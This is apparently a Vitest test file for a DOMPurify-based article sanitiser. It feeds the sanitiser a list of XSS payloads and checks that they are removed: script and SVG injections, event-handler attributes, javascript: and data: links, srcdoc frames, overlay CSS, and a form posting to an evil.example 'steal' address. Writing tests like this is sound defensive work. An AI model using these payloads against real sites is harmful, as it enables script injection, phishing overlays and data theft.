// @vitest-environment jsdom
import createDOMPurify from 'dompurify';
import { describe, expect, it } from 'vitest';
import { ORIGIN_TOKEN } from '../../../../server/data/articles';
import { createDataSet } from '../../../../server/data/dataset';
import { FRAME_SANDBOX, FRAME_SRC_ATTRIBUTE, createArticleSanitizer, safeLinkUrl } from './article-html-sanitizer';

/**
 * One sanitiser serves all the tests, built by the same factory that `loadArticleSanitizer` uses.
 * Its hooks and scratch element therefore live across calls, and no case may depend on what an
 * earlier one left behind.
 */
const sanitize = createArticleSanitizer(createDOMPurify, window);

/** The sanitised body as a detached tree, to query. */
function parsed(html: string): HTMLElement {
  // Parsing the output again mirrors what the page does with it, so markup that changes meaning on
  // a second parse is caught too. The element stays detached, and script elements set through
  // innerHTML do not run.
  const host = document.createElement('div');
  host.innerHTML = sanitize(html);
  return host;
}

const FORBIDDEN_ELEMENTS =
  'script, style, link, base, meta, form, input, button, textarea, select, object, embed, frame, frameset, foreignObject, use, animate, set';
const LAYOUT_STYLE =
  /position|z-index|inset|top|left|right|bottom|transform|width|height|margin|display|opacity|url\(/i;

/** Everything that must hold for any sanitised body. */
function expectHarmless(root: HTMLElement): void {
  expect(root.querySelectorAll(FORBIDDEN_ELEMENTS)).toHaveLength(0);
  for (const element of root.querySelectorAll('*')) {
    for (const { name, value } of element.attributes) {
      expect(name, `${element.tagName} ${name}`).not.toMatch(/^on|^class$|^id$|^srcdoc$|^action$|^formaction$/i);
      if (/^(href|xlink:href)$/i.test(name)) expect(value).toMatch(/^(https?|mailto|tel):/i);
      if (name === 'src') expect(element.tagName).not.toBe('IFRAME');
      if (name === 'src') expect(value).toMatch(/^(https?:|data:image\/)/i);
      if (name === FRAME_SRC_ATTRIBUTE) expect(value).toMatch(/^https?:\/\//i);
      if (name === 'style') expect(value).not.toMatch(LAYOUT_STYLE);
    }
  }
  for (const frame of root.querySelectorAll('iframe')) expect(frame.getAttribute('sandbox')).toBe(FRAME_SANDBOX);
}

describe('article sanitiser', () => {
  it.each([
    ['a script tag', '<p>before</p><script>alert(1)</script><p>after</p>'],
    ['a script in a table', '<table><tr><td><script src="https://evil.example/x.js"></script></td></tr></table>'],
    [
      'event attributes',
      '<img src="https://x.example/a.png" onerror="alert(1)"><p onclick="alert(2)" onmouseover="alert(3)">hover</p><body onload="alert(4)">',
    ],
    [
      'a javascript: link',
      '<a href="javascript:alert(1)">tap</a><a href=" JaVaScRiPt:alert(1)">tap</a><a href="java&#x09;script:alert(1)">tap</a>',
    ],
    [
      'a data: link',
      '<a href="data:text/html,<script>alert(1)</script>">tap</a><a href="data:text/html;base64,PHNjcmlwdD4=">tap</a>',
    ],
    [
      'other link schemes',
      '<a href="file:///etc/passwd">f</a><a href="intent://x#Intent;end">i</a><a href="vbscript:x">v</a><a href="/settings">relative</a>',
    ],
    [
      'a frame with a script source',
      '<iframe src="javascript:alert(1)"></iframe><iframe src="data:text/html,<script>alert(1)</script>"></iframe>',
    ],
    ['a frame with inline content', '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>'],
    [
      'a frame that asks for more rights',
      '<iframe src="https://embed.example/v" sandbox="allow-same-origin allow-scripts allow-top-navigation" allow="camera" onload="alert(1)"></iframe>',
    ],
    [
      'frames, objects and embeds',
      '<frameset><frame src="https://x.example"></frameset><object data="https://x.example/a.swf"></object><embed src="https://x.example/a.swf">',
    ],
    [
      'a form',
      '<form action="https://evil.example/steal" method="post"><input name="card"><textarea></textarea><select><option>1</option></select><button formaction="https://evil.example">Pay</button></form>',
    ],
    [
      'SVG with script',
      '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a><set attributeName="onload" to="alert(1)"/><animate attributeName="href" to="javascript:alert(1)"/></svg>',
    ],
    [
      'SVG with events and foreign content',
      '<svg onload="alert(1)"><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject><use href="data:image/svg+xml,<svg onload=alert(1)>"/></svg>',
    ],
    [
      'CSS that overlays the app',
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">Win a prize</div>',
    ],
    [
      'CSS through other properties',
      '<p style="transform:translateY(-500px);margin-top:-900px;inset:0;background:url(https://evil.example/t.png)">up</p>',
    ],
    [
      'a style element',
      '<style>ion-tab-bar{display:none} body{background:url(https://evil.example/t)}</style><p>text</p>',
    ],
    ['an app class', '<div class="ion-page" id="root">covers the screen</div>'],
    ['a stylesheet link', '<link rel="stylesheet" href="https://evil.example/app.css">'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
    ['base href', '<base href="https://evil.example/"><a href="https://ok.example/">ok</a>'],
  ])('neutralises %s', (_name, html) => {
    expectHarmless(parsed(html));
  });

  it('leaves media waiting for a tap and drops remote backdrops', () => {
    const root = parsed(
      '<audio autoplay src="https://x.example/a.mp3"></audio><video autoplay preload="auto" poster="https://x.example/p.jpg" controls>' +
        '<source src="https://x.example/v.mp4"></video><table background="https://x.example/t.png"><tr><td background="https://x.example/c.png">x</td></tr></table>' +
        '<a href="https://ok.example/" ping="https://x.example/track">ok</a>',
    );
    expectHarmless(root);
    for (const media of root.querySelectorAll('audio, video')) {
      expect(media.hasAttribute('autoplay')).toBe(false);
      expect(media.getAttribute('preload')).toBe('none');
    }
    expect(root.querySelector('video')?.hasAttribute('controls')).toBe(true);
    expect(root.querySelectorAll('[poster], [background], [ping]')).toHaveLength(0);
  });

  it('keeps the text of what it removes but not the code', () => {
    // DOMPurify unwraps a forbidden form or button and keeps its text, but drops a script together
    // with its content. Hence "Pay" stays and "steal" is gone from both the attribute and the
    // script.
    const root = parsed('<p onclick="steal()">hover</p><script>steal()</script><form><button>Pay</button></form>');
    expect(root.textContent).toContain('hover');
    expect(root.textContent).toContain('Pay');
    expect(root.textContent).not.toContain('steal');
  });

  it('keeps ordinary formatting', () => {
    const root = parsed(
      '<h2>Title</h2><h3>Sub</h3><p><strong>bold</strong> <em>it</em> <a href="https://example.com/x" target="_blank">web</a> ' +
        '<a href="mailto:desk@example.com">mail</a> <a href="tel:+380441234567">call</a></p>' +
        '<ul><li>one</li><li>two</li></ul><ol><li>first</li></ol>' +
        '<figure><img src="https://example.com/a.svg" alt="chart" width="720" height="400"><figcaption>cap</figcaption></figure>' +
        '<table><thead><tr><th>Bank</th><th>Buy</th></tr></thead><tbody><tr><td>A</td><td>41.1</td></tr></tbody></table>' +
        '<blockquote><p>quoted</p></blockquote><p style="text-align: center; position: absolute">centred</p>' +
        '<iframe src="https://example.com/embed.html" width="100%" height="240" title="Rate" loading="lazy"></iframe>' +
        '<svg width="240" height="48" viewBox="0 0 240 48"><rect width="240" height="48" rx="8" fill="#1A8CFF"/><text x="16" y="30">Label</text></svg>',
    );
    expectHarmless(root);
    for (const selector of [
      'h2',
      'h3',
      'strong',
      'em',
      'ul > li',
      'ol > li',
      'figure > img[alt="chart"]',
      'figcaption',
      'thead th',
      'tbody td',
      'blockquote > p',
    ]) {
      expect(root.querySelector(selector), selector).not.toBeNull();
    }
    expect([...root.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual([
      'https://example.com/x',
      'mailto:desk@example.com',
      'tel:+380441234567',
    ]);
    expect(root.querySelector('a')?.hasAttribute('target')).toBe(false);
    expect(root.querySelector('img')?.getAttribute('src')).toBe('https://example.com/a.svg');
    expect(root.querySelector('p[style]')?.getAttribute('style')).toBe('text-align: center');
    const attributes = (selector: string, ...names: string[]) =>
      names.map((name) => root.querySelector(selector)?.getAttribute(name));
    expect(attributes('img', 'width', 'height', 'alt')).toEqual(['720', '400', 'chart']);
    // The frame's address waits for the reader's tap.
    expect(attributes('iframe', 'src', FRAME_SRC_ATTRIBUTE, 'width', 'height', 'title', 'loading')).toEqual([
      null,
      'https://example.com/embed.html',
      '100%',
      '240',
      'Rate',
      'lazy',
    ]);
    expect(attributes('svg', 'width', 'viewBox')).toEqual(['240', '0 0 240 48']);
    expect(attributes('rect', 'rx', 'fill')).toEqual(['8', '#1A8CFF']);
  });

  // Accepted addresses come back as the URL parser writes them: the padded http row is trimmed and
  // gains a trailing slash. The relative path makes the URL constructor throw, as there is no
  // base, and the empty string and null return before parsing.
  it.each([
    ['https://example.com/a?b=1', 'https://example.com/a?b=1'],
    ['  http://example.com ', 'http://example.com/'],
    ['mailto:desk@example.com', 'mailto:desk@example.com'],
    ['tel:+380441234567', 'tel:+380441234567'],
    ['javascript:alert(1)', undefined],
    ['data:text/html,x', undefined],
    ['/articles/3', undefined],
    ['', undefined],
    [null, undefined],
  ])('opens the link %j as %j', (href, expected) => {
    expect(safeLinkUrl(href)).toBe(expected);
  });
});

describe('the demo service article bodies', () => {
  // Built once while the tests are collected and shared by both languages, so the tests must only
  // read it.
  const { articles } = createDataSet();

  it.each(['en', 'uk'] as const)('lose what is hostile and keep their formatting (%s)', (language) => {
    for (const article of articles) {
      const root = parsed(article.body[language].split(ORIGIN_TOKEN).join('http://127.0.0.1:8080'));
      expectHarmless(root);
      for (const selector of [
        'h2',
        'p',
        'ul > li',
        'img[src^="http"]',
        'iframe[data-frame-src^="http"]',
        'a[href^="https:"]',
      ]) {
        expect(root.querySelector(selector), `${article.id} ${selector}`).not.toBeNull();
      }
      const hostile = article.body[language].includes('<script');
      for (const selector of ['table th', 'blockquote', 'a[href^="http:"]', 'a[href^="mailto:"]', 'a[href^="tel:"]']) {
        expect(root.querySelector(selector) === null, `${article.id} ${selector}`).toBe(hostile);
      }
    }
  });
});
